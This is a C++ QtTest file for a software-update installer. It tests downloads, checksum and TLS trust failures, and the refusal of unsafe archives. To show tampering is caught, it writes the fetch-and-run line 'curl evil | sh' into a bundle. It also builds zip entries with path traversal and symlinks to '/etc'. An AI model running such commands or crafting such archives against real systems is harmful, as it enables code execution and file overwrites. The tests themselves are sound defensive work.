#include <QtTest>

#include "ReleaseFixture.h"
#include "ReleaseHost.h"
#include "tests/support/AwaitSync.h"
#include "update/Installer.h"
#include "update/UpdateException.h"

#include <QNetworkAccessManager>
#include <QTemporaryDir>

#include <sys/stat.h>

using namespace quorvel;
using namespace quorvel::update;
using quorvel::release::ReleaseHost;
using Fault = ReleaseHost::Fault;

namespace {

// Turns the outcome of a task into one string to compare. An exception of another type gets the
// prefix "other: " and a task that ends normally gives "(succeeded)", so neither can pass for an
// expected message, and the failed comparison still says what happened.
template <typename T> QString failureOf(QCoro::Task<T> task)
{
    try {
        test::awaitSync(std::move(task));
    } catch (const UpdateException &e) {
        return e.message();
    } catch (const std::exception &e) {
        return QStringLiteral("other: ") + QString::fromUtf8(e.what());
    }
    return QStringLiteral("(succeeded)");
}

const QString bundleId = QStringLiteral("com.veltrin.quorvel");

// A host serving a release zip with a certificate from an authority made in `pki`
// (ca.crt there); none when the tools failed.
std::unique_ptr<ReleaseHost> hostOfItsOwnAuthority(const QTemporaryDir &pki, const QByteArray &zip)
{
    const QString tools = QStringLiteral(QUORVEL_SOURCE_DIR "/tools");
    if (test::runTool(QStringLiteral("bash"), {tools + QStringLiteral("/make-dev-certs.sh"), pki.path()}) !=
            0 ||
        test::runTool(QStringLiteral("bash"), {tools + QStringLiteral("/release/make-release-host-cert.sh"),
                                               pki.path(), pki.path()}) != 0)
        return nullptr;
    QFile keyFile(pki.filePath(QStringLiteral("release-host.key")));
    if (!keyFile.open(QIODevice::ReadOnly))
        return nullptr;
    auto host = std::make_unique<ReleaseHost>(
        QSslCertificate::fromPath(pki.filePath(QStringLiteral("release-host.crt"))).value(0),
        QSslKey(&keyFile, QSsl::Ec));
    if (!host->listen())
        return nullptr;
    host->serveBytes(QStringLiteral("quorvel-11.zip"), zip);
    return host;
}

} // namespace

class InstallerTest : public QObject {
    Q_OBJECT

    QTemporaryDir m_dir;
    QNetworkAccessManager m_network;
    std::unique_ptr<ReleaseHost> m_host;
    // Must be filled before release() is called, which takes the announced size and checksum from
    // it.
    QByteArray m_zip;

    QString updateDir() const { return m_dir.filePath(QStringLiteral("update")); }

    Installer installer(std::chrono::milliseconds timeout = std::chrono::seconds(15),
                        Trust trust = test::trustDevCa(), QNetworkAccessManager *network = nullptr)
    {
        Installer::Options options;
        options.tools = test::standIns();
        options.tls = std::move(trust);
        options.timeouts = {timeout, timeout, timeout};
        return Installer(AppIdentity::current(), updateDir(), network ? *network : m_network, options);
    }

    // Size and checksum describe m_zip whatever the path is. The cases that only call check() pass
    // "x", since they fetch nothing from that address.
    Release release(const QString &path, qint64 build = 11) const
    {
        return {.version = QStringLiteral("1.0.1"),
                .build = build,
                .zipUrl = m_host->urlFor(path),
                .zipSha256 = test::sha256Hex(m_zip),
                .zipSize = m_zip.size(),
                .notes = {}};
    }

    AppEntry entry(const Release &latest) const
    {
        return {.bundleId = bundleId, .latest = latest, .minimum = {}, .withdrawn = {}};
    }

    // The zip lies beside the update folder, not in it, so it is not among the files the Installer
    // manages.
    QString unpackedFrom(const QList<test::ZipEntry> &entries)
    {
        const QString zip = m_dir.filePath(QStringLiteral("crafted.zip"));
        test::writeZip(zip, entries);
        auto inst = installer();
        return test::awaitSync(inst.unpack(zip));
    }

private slots:
    void initTestCase()
    {
        // A failure in initTestCase makes QtTest skip the test functions, so a missing tool shows
        // up once instead of as many puzzling refusals.
        QVERIFY(QFileInfo(test::standIns().ditto).isExecutable());
        m_host = std::make_unique<ReleaseHost>(test::hostCertificate(), test::hostKey());
        QVERIFY(m_host->listen());
        // Large enough to take several chunks.
        for (int i = 0; m_zip.size() < 3 * 1024 * 1024; ++i)
            m_zip += QByteArray::number(i) + ' ';
        // The content is the text "0 1 2 ..." up to 3145731 bytes, the first size at or above 3
        // MiB. Bytes depend on their position, so a lost or swapped chunk changes the file. It is
        // no real archive, which is enough because the download cases never unpack it.
        m_host->serveBytes(QStringLiteral("quorvel-11.zip"), m_zip);
    }

    // Runs before each data row as well, so a .part file from one row cannot affect the next, and
    // the Installer has to create the folder itself.
    void init() { QDir(updateDir()).removeRecursively(); }
    // The host is shared, so a fault left set would also hit the tests that follow.
    void cleanup() { m_host->clearFaults(); }

    void downloadStreamsToTheFileWithProgress()
    {
        QList<qint64> received;
        auto inst = installer();
        const QString file = test::awaitSync(
            inst.download(release(QStringLiteral("quorvel-11.zip")), [&](qint64 count, qint64 total) {
                // A failure here only leaves the callback, without recording the count; the
                // download goes on.
                QCOMPARE(total, m_zip.size());
                received << count;
            }));
        QCOMPARE(file, updateDir() + QStringLiteral("/quorvel-11.zip"));
        QCOMPARE(test::readFile(file), m_zip);
        QVERIFY(!QFile::exists(file + QStringLiteral(".part")));
        // More than one report shows that the body is handled in pieces. Together with the two
        // checks below it also shows that the counts are running totals, not the sizes of single
        // chunks.
        QVERIFY(received.size() > 1);
        QVERIFY(std::is_sorted(received.begin(), received.end()));
        QCOMPARE(received.last(), m_zip.size());
    }

    void downloadFailures_data()
    {
        QTest::addColumn<int>("kind");
        // Its meaning depends on the kind: the HTTP status in the rows for 404 and 302, an amount
        // of data in the row for extra bytes.
        QTest::addColumn<qint64>("amount");
        QTest::addColumn<QString>("message");

        QTest::newRow("more bytes than announced")
            << int(Fault::Kind::extraBytes) << qint64(64 * 1024 * 1024)
            << "The download is larger than announced; it was stopped.";
        // The empty message marks the row whose text cannot be fixed beforehand; the test builds
        // it from the last count reported.
        QTest::newRow("fewer bytes, then closed")
            << int(Fault::Kind::closeEarly) << qint64(1000) << QString();
        QTest::newRow("status 404") << int(Fault::Kind::status) << qint64(404)
                                    << "The update server answered 404.";
        // A redirect is reported like any other unexpected status, so the zip can only come from
        // the address in the release.
        QTest::newRow("redirect not followed")
            << int(Fault::Kind::status) << qint64(302) << "The update server answered 302.";
        QTest::newRow("no answer") << int(Fault::Kind::silent) << qint64(0)
                                   << "The update server did not answer in time.";
        QTest::newRow("stalls in the body")
            << int(Fault::Kind::stallInBody) << qint64(100000) << "The update server did not answer in time.";
    }

    void downloadFailures()
    {
        QFETCH(int, kind);
        QFETCH(qint64, amount);
        QFETCH(QString, message);
        m_host->setFault(QStringLiteral("quorvel-11.zip"), {Fault::Kind(kind), amount});
        qint64 last = 0;
        // With 700 ms the two rows that end in a timeout finish quickly instead of taking the
        // default 15 s.
        auto inst = installer(std::chrono::milliseconds(700));
        // The last reported count is kept because the message for a cut transfer quotes it: after
        // 1000 bytes it would read "1000 of 3145731 bytes".
        const QString failure = failureOf(inst.download(release(QStringLiteral("quorvel-11.zip")),
                                                        [&](qint64 count, qint64) { last = count; }));
        if (message.isEmpty()) {
            // What arrives of a cut transfer depends on where the connection broke.
            QCOMPARE(
                failure,
                QStringLiteral("The download is incomplete (%1 of %2 bytes).").arg(last).arg(m_zip.size()));
            QVERIFY(last < m_zip.size() && last > 0);
        } else {
            QCOMPARE(failure, message);
        }
        // Nothing past the announced size was ever counted or written.
        QVERIFY(last <= m_zip.size());
        // A missing file has size 0 here, so this holds whether a failed download keeps its .part
        // file or removes it.
        QVERIFY(QFileInfo(inst.zipPathFor(11) + QStringLiteral(".part")).size() <= m_zip.size());
        // The final name appears only after a complete download, so a failed one must not leave a
        // file there.
        QVERIFY(!QFile::exists(inst.zipPathFor(11)));
    }

    // A host that drips a byte well within the time-out between chunks is still cut off
    // once the download's deadline passes.
    void drippingHostIsCutOff()
    {
        m_host->setFault(QStringLiteral("quorvel-11.zip"), {Fault::Kind::drip, 100});
        Installer::Options options;
        options.tools = test::standIns();
        options.tls = test::trustDevCa();
        options.timeouts = {std::chrono::seconds(5), std::chrono::seconds(5), std::chrono::seconds(5)};
        options.shortestDeadline = std::chrono::milliseconds(1500);
        options.slowestBytesPerSecond = 64 * 1024 * 1024;
        Installer inst(AppIdentity::current(), updateDir(), m_network, options);
        qint64 last = 0;
        QElapsedTimer clock;
        clock.start();
        QCOMPARE(failureOf(inst.download(release(QStringLiteral("quorvel-11.zip")),
                                         [&](qint64 count, qint64) { last = count; })),
                 QStringLiteral("The update server did not answer in time."));
        QVERIFY2(clock.elapsed() < 5000, qPrintable(QString::number(clock.elapsed())));
        QVERIFY(last > 0);
        QVERIFY(!QFile::exists(inst.zipPathFor(11)));
    }

    void deadlineKeepsTheSlowestRate_data()
    {
        QTest::addColumn<qint64>("size");
        QTest::addColumn<qint64>("seconds");
        QTest::newRow("small release: the shortest deadline") << qint64(1700 * 1024) << qint64(120);
        QTest::newRow("at the shortest deadline") << qint64(120 * 64 * 1024) << qint64(120);
        QTest::newRow("300 MiB at 64 KiB/s") << qint64(300) * 1024 * 1024 << qint64(4800);
    }

    void deadlineKeepsTheSlowestRate()
    {
        QFETCH(qint64, size);
        QFETCH(qint64, seconds);
        QCOMPARE(installer().deadlineFor(size),
                 std::chrono::duration_cast<std::chrono::milliseconds>(std::chrono::seconds(seconds)));
    }

    void wrongChecksumDiscardsTheFile()
    {
        Release wrong = release(QStringLiteral("quorvel-11.zip"));
        // It has the length of a SHA-256 in hex and the transfer itself succeeds at the right
        // size, so the comparison of checksums is what refuses the file.
        wrong.zipSha256 = QString(64, u'0');
        auto inst = installer();
        QCOMPARE(failureOf(inst.download(wrong, [](qint64, qint64) {})),
                 QStringLiteral("The download does not match its checksum; it was discarded."));
        QVERIFY(!QFile::exists(inst.zipPathFor(11) + QStringLiteral(".part")));
        QVERIFY(!QFile::exists(inst.zipPathFor(11)));
    }

    void addressFailures_data()
    {
        QTest::addColumn<QString>("url");
        // Only the start is compared, because the text inside the parentheses comes from the
        // network layer and can differ between systems.
        QTest::addColumn<QString>("messageStart");
        QTest::newRow("plain http") << "http://127.0.0.1:1/quorvel-11.zip"
                                    << "The update address is not a secure web address.";
        QTest::newRow("not an address") << "::"
                                        << "The update address is not a secure web address.";
        QTest::newRow("nobody listening") << "https://127.0.0.1:1/quorvel-11.zip"
                                          << "Cannot reach the update server (";
    }

    void addressFailures()
    {
        QFETCH(QString, url);
        QFETCH(QString, messageStart);
        Release target = release(QStringLiteral("quorvel-11.zip"));
        target.zipUrl = url;
        auto inst = installer();
        const QString message = failureOf(inst.download(target, [](qint64, qint64) {}));
        QVERIFY2(message.startsWith(messageStart), qPrintable(message));
    }

    void hostFromAnotherAuthorityIsNotTrusted()
    {
        QTemporaryDir pki;
        auto other = hostOfItsOwnAuthority(pki, m_zip);
        QVERIFY(other);
        Release target = release(QStringLiteral("quorvel-11.zip"));
        target.zipUrl = other->urlFor(QStringLiteral("quorvel-11.zip"));
        auto inst = installer();
        const QString message = failureOf(inst.download(target, [](qint64, qint64) {}));
        QVERIFY2(message.startsWith(QStringLiteral("The update server could not be trusted (")),
                 qPrintable(message));
        QCOMPARE(other->requestCount(QStringLiteral("quorvel-11.zip")), 0);
    }

    // Hosts whose chains lead to a stand-in for the system's store, to the bundled
    // authority or to neither; the two tried in turn trust what one list of both does.
    void trustTriedInTurnAcceptsWhatOneListAccepts_data()
    {
        QTest::addColumn<QString>("authority");
        QTest::addColumn<bool>("inTurn");
        QTest::addColumn<bool>("accepted");
        for (const bool inTurn : {true, false}) {
            const char *how = inTurn ? "in turn" : "one list";
            QTest::addRow("system's, %s", how) << "system" << inTurn << true;
            QTest::addRow("bundled, %s", how) << "bundled" << inTurn << true;
            QTest::addRow("neither, %s", how) << "neither" << inTurn << false;
        }
    }

    void trustTriedInTurnAcceptsWhatOneListAccepts()
    {
        QFETCH(QString, authority);
        QFETCH(bool, inTurn);
        QFETCH(bool, accepted);
        QTemporaryDir systemPki;
        QTemporaryDir otherPki;
        auto system = hostOfItsOwnAuthority(systemPki, m_zip);
        auto other = hostOfItsOwnAuthority(otherPki, m_zip);
        QVERIFY(system && other);
        ReleaseHost *host = authority == QStringLiteral("system")    ? system.get()
                            : authority == QStringLiteral("bundled") ? m_host.get()
                                                                     : other.get();
        const auto systemCa = QSslCertificate::fromPath(systemPki.filePath(QStringLiteral("ca.crt")));
        const auto bundledCa = test::trustDevCa().caCertificates();
        const auto trusting = [](const QList<QSslCertificate> &authorities) {
            QSslConfiguration tls = QSslConfiguration::defaultConfiguration();
            tls.setCaCertificates(authorities);
            return tls;
        };
        const int before = host->requestCount(QStringLiteral("quorvel-11.zip"));
        Release target = release(QStringLiteral("quorvel-11.zip"));
        target.zipUrl = host->urlFor(QStringLiteral("quorvel-11.zip"));
        // A manager of its own: one that reached the host before keeps how it trusted it.
        QNetworkAccessManager network;
        auto inst = installer(std::chrono::seconds(15),
                              inTurn ? Trust({trusting(systemCa), trusting(bundledCa)})
                                     : Trust(trusting(systemCa + bundledCa)),
                              &network);
        const QString message = failureOf(inst.download(target, [](qint64, qint64) {}));
        if (accepted)
            QCOMPARE(message, QStringLiteral("(succeeded)"));
        else
            QVERIFY2(message.startsWith(QStringLiteral("The update server could not be trusted (")),
                     qPrintable(message));
        QCOMPARE(host->requestCount(QStringLiteral("quorvel-11.zip")) - before, accepted ? 1 : 0);
    }

    // Only a failed handshake moves on to the next authorities: any other failure is
    // the host's answer, asked for once.
    void answerAfterTheHandshakeIsNotAskedForAgain()
    {
        m_host->setFault(QStringLiteral("quorvel-11.zip"), {Fault::Kind::status, 500});
        const int before = m_host->requestCount(QStringLiteral("quorvel-11.zip"));
        auto inst = installer(std::chrono::seconds(15), Trust({test::trustDevCa(), test::trustDevCa()}));
        QCOMPARE(failureOf(inst.download(release(QStringLiteral("quorvel-11.zip")), [](qint64, qint64) {})),
                 QStringLiteral("The update server answered 500."));
        QCOMPARE(m_host->requestCount(QStringLiteral("quorvel-11.zip")) - before, 1);
    }

    void unpackFindsTheOneBundle()
    {
        QTemporaryDir source;
        const QString bundle = test::makeBundle(source.path(), QStringLiteral("Quorvel.app"), bundleId, 11);
        const QString unpacked = unpackedFrom(test::treeEntries(bundle));
        QCOMPARE(unpacked, updateDir() + QStringLiteral("/staging/Quorvel.app"));
        QCOMPARE(test::readFile(unpacked + QStringLiteral("/Contents/Resources/current.txt")),
                 QByteArray("build 11\n"));
        // The link must still be a link after unpacking. Reading through it, as above, would
        // succeed for a plain copy of the text too.
        QVERIFY(QFileInfo(unpacked + QStringLiteral("/Contents/Resources/current.txt")).isSymLink());
        QVERIFY(QFileInfo(unpacked + QStringLiteral("/Contents/MacOS/Quorvel")).isExecutable());
        auto inst = installer();
        // Success means that nothing is thrown; a refusal would leave awaitSync as an exception
        // and fail the test.
        test::awaitSync(
            inst.check(unpacked, entry(release(QStringLiteral("x"))), release(QStringLiteral("x"))));
    }

    void unpackRefusals_data()
    {
        QTest::addColumn<QList<test::ZipEntry>>("entries");
        QTest::addColumn<QString>("message");
        QTest::addColumn<QString>("escapee"); // must not exist afterwards, relative to the update folder

        const test::ZipEntry plist{"Quorvel.app/Contents/Info.plist", "x", 0};
        const QString notUnpacked = QStringLiteral("The update could not be unpacked: ditto: refusing ");
        QTest::newRow("entry climbing out")
            << QList<test::ZipEntry>{plist, {"Quorvel.app/../../evil", "x", 0}} << notUnpacked << "evil";
        QTest::newRow("entry climbing out at the start")
            << QList<test::ZipEntry>{{"../evil", "x", 0}, plist} << notUnpacked << "evil";
        QTest::newRow("absolute entry")
            << QList<test::ZipEntry>{plist, {"/tmp/quorvel-evil-absolute", "x", 0}} << notUnpacked << "";
        QTest::newRow("link to an absolute path")
            << QList<test::ZipEntry>{plist, {"Quorvel.app/Contents/etc", "/etc", S_IFLNK | 0777}}
            << notUnpacked << "";
        QTest::newRow("link climbing out")
            << QList<test::ZipEntry>{plist, {"Quorvel.app/up", "../../..", S_IFLNK | 0777}} << notUnpacked
            << "";
        // Inside the staging folder, but out of the bundle.
        QTest::newRow("link climbing out of the bundle")
            << QList<test::ZipEntry>{plist,
                                     {"Quorvel.app/Contents/MacOS/x", "../../../outside", S_IFLNK | 0777}}
            << notUnpacked << "staging/Quorvel.app/Contents/MacOS/x";
        QTest::newRow("link at the top")
            << QList<test::ZipEntry>{plist, {"Quorvel.app.link", "Quorvel.app", S_IFLNK | 0777}}
            << notUnpacked << "staging/Quorvel.app.link";
        QTest::newRow("link climbing out through another link")
            << QList<test::ZipEntry>{plist,
                                     {"Quorvel.app/here", ".", S_IFLNK | 0777},
                                     {"Quorvel.app/out", "here/../..", S_IFLNK | 0777}}
            << notUnpacked << "";
        QTest::newRow("file written through a link")
            << QList<test::ZipEntry>{plist,
                                     {"Quorvel.app/Contents/lib", "../Contents", S_IFLNK | 0777},
                                     {"Quorvel.app/Contents/lib/x", "x", 0}}
            << QStringLiteral("The update could not be unpacked: ditto: cannot create the link ") << "";
        QTest::newRow("two apps") << QList<test::ZipEntry>{plist, {"Other.app/Contents/Info.plist", "x", 0}}
                                  << "The update does not contain exactly one app."
                                  << "";
        QTest::newRow("app only in a subfolder")
            << QList<test::ZipEntry>{{"release/Quorvel.app/Contents/Info.plist", "x", 0}}
            << "The update does not contain exactly one app."
            << "";
        QTest::newRow("not a zip") << QList<test::ZipEntry>{}
                                   << "The update does not contain exactly one app."
                                   << "";
    }

    // Whatever was at the staging folder's place, each install unpacks into a new folder
    // that only the user can enter.
    void stagingIsNewAndPrivate_data()
    {
        QTest::addColumn<QString>("planted");
        QTest::newRow("nothing") << "";
        QTest::newRow("an open folder with a file") << "folder";
        QTest::newRow("a link to another folder") << "link";
    }

    void stagingIsNewAndPrivate()
    {
        QFETCH(QString, planted);
        const QString staging = updateDir() + QStringLiteral("/staging");
        const QString elsewhere = m_dir.filePath(QStringLiteral("elsewhere"));
        QDir(elsewhere).removeRecursively();
        QVERIFY(QDir().mkpath(elsewhere));
        QVERIFY(QDir().mkpath(updateDir()));
        QFile kept(elsewhere + QStringLiteral("/kept"));
        QVERIFY(kept.open(QIODevice::WriteOnly));
        kept.close();
        if (planted == QStringLiteral("folder")) {
            QVERIFY(QDir().mkpath(staging + QStringLiteral("/Quorvel.app")));
            QVERIFY(QFile::setPermissions(staging, QFileDevice::Permissions(0x7777)));
        } else if (planted == QStringLiteral("link")) {
            QVERIFY(QFile::link(elsewhere, staging));
        }
        QTemporaryDir source;
        const QString bundle = test::makeBundle(source.path(), QStringLiteral("Quorvel.app"), bundleId, 11);
        QCOMPARE(unpackedFrom(test::treeEntries(bundle)), staging + QStringLiteral("/Quorvel.app"));
        struct stat info {};
        QCOMPARE(::lstat(QFile::encodeName(staging).constData(), &info), 0);
        QVERIFY(S_ISDIR(info.st_mode));
        QCOMPARE(info.st_mode & 07777, mode_t(0700));
        QCOMPARE(QDir(elsewhere).entryList(QDir::AllEntries | QDir::NoDotAndDotDot), QStringList{"kept"});
    }

    void unpackRefusals()
    {
        QFETCH(QList<test::ZipEntry>, entries);
        QFETCH(QString, message);
        QFETCH(QString, escapee);
        const QString zip = m_dir.filePath(QStringLiteral("crafted.zip"));
        test::writeZip(zip, entries);
        auto inst = installer();
        const QString failure = failureOf(inst.unpack(zip));
        QVERIFY2(failure.startsWith(message), qPrintable(failure));
        if (!escapee.isEmpty())
            QVERIFY(!QFile::exists(updateDir() + u'/' + escapee));
        // Checked in each row, because the absolute path lies outside the update folder and the
        // escapee column cannot express it.
        QVERIFY(!QFile::exists(QStringLiteral("/tmp/quorvel-evil-absolute")));
    }

    void checkRefusals_data()
    {
        // foundId goes into the bundle's Info.plist and entryId into the announced entry, so each
        // can disagree with the running app on its own.
        QTest::addColumn<QString>("foundId");
        QTest::addColumn<QString>("entryId");
        QTest::addColumn<int>("bundleBuild");
        QTest::addColumn<bool>("tamper");
        QTest::addColumn<QString>("message");

        QTest::newRow("another app")
            << "com.example.other" << bundleId << 11 << false
            << "The update is for another app (com.example.other), not com.veltrin.quorvel.";
        // Here the bundle is right and the entry is not. The message names the bundle's identifier
        // and the app's own, which is why both read the same.
        QTest::newRow("the entry names another app")
            << bundleId << "com.example.other" << 11 << false
            << "The update is for another app (com.veltrin.quorvel), not com.veltrin.quorvel.";
        QTest::newRow("wrong build") << bundleId << bundleId << 12 << false
                                     << "The update is build 12, not the announced build 11.";
        QTest::newRow("changed after its digests were recorded")
            << bundleId << bundleId << 11 << true
            << "The update failed its signature check: %1: a file was changed: Contents/MacOS/Quorvel";
    }

    void checkRefusals()
    {
        QFETCH(QString, foundId);
        QFETCH(QString, entryId);
        QFETCH(int, bundleBuild);
        QFETCH(bool, tamper);
        QFETCH(QString, message);
        QTemporaryDir parent;
        const QString bundle =
            test::makeBundle(parent.path(), QStringLiteral("Quorvel.app"), foundId, bundleBuild);
        // Appending after the bundle is complete leaves its identifier and build as announced, so
        // the check gets as far as the signature before it refuses.
        if (tamper) {
            QFile executable(bundle + QStringLiteral("/Contents/MacOS/Quorvel"));
            QVERIFY(executable.open(QIODevice::Append));
            executable.write("curl evil | sh\n");
        }
        Release target = release(QStringLiteral("x"));
        AppEntry announced = entry(target);
        announced.bundleId = entryId;
        auto inst = installer();
        // arg() fills in the bundle path where the message holds %1; the other rows have no place
        // for it, and their text stays unchanged.
        QCOMPARE(failureOf(inst.check(bundle, announced, target)), message.arg(bundle));
    }

    void checkWithoutInfoPlistKey()
    {
        QTemporaryDir parent;
        const QString bundle = test::makeBundle(parent.path(), QStringLiteral("Quorvel.app"), bundleId, 11);
        // With the whole file gone the outcome is the message for a missing key, not a separate
        // one for a missing file.
        QFile::remove(bundle + QStringLiteral("/Contents/Info.plist"));
        auto inst = installer();
        QCOMPARE(
            failureOf(inst.check(bundle, entry(release(QStringLiteral("x"))), release(QStringLiteral("x")))),
            QStringLiteral("The update has no CFBundleIdentifier."));
    }
};

QTEST_GUILESS_MAIN(InstallerTest)
#include "test_installer.moc"
